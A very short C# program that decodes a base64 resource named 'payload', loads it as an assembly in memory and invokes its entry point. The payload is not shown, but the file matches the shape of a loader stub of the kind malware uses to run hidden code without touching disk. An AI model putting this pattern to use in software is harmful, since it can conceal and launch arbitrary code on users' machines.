using System;
using System.Reflection;

class L
{
    static void Main()
    {
        byte[] raw = Convert.FromBase64String(Properties.Resources.payload);
        Assembly asm = Assembly.Load(raw);
        asm.EntryPoint.Invoke(null, new object[] { new string[0] });
    }
}
